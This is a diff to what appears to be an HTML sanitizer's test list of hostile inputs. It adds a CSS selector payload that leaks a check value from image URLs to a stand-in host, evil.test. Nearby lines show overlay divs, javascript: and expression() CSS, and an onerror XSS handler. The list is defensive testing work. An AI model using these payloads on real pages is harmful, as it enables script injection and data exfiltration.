@@ -54,6 +54,9 @@ export const hostile = [
   ['relative offset over the page', '<div style="position:relative;top:600px;height:2000px;background:red">down</div>'],
   ['negative margins', '<div style="margin-top:-3000px;margin-bottom:-3000px;height:6000px;background:red">m</div>'],
   ['transform over the page', '<div style="transform:translateY(500px) scale(20);background:red">t</div>'],
+  ['style reading the check value out of image URLs',
+    '<img src="cid:logo"><style>img[src*="check=4"], img:has(~ [src]), [style*=check]{background:url(http://evil.test/leak)}'
+    + ' img{content:attr(src)}</style><div style="background:url(cid:bg)">b</div>'],
   ['css javascript url', '<div style="background:url(javascript:__pwn(\'cssurl\'))">x</div>'],
   ['css expression and behavior', '<div style="width:expression(__pwn(\'expr\'));behavior:url(x.htc)">x</div>'],
   ['textarea raw text', '<textarea><img src=x onerror=__pwn("textarea")></textarea>'],
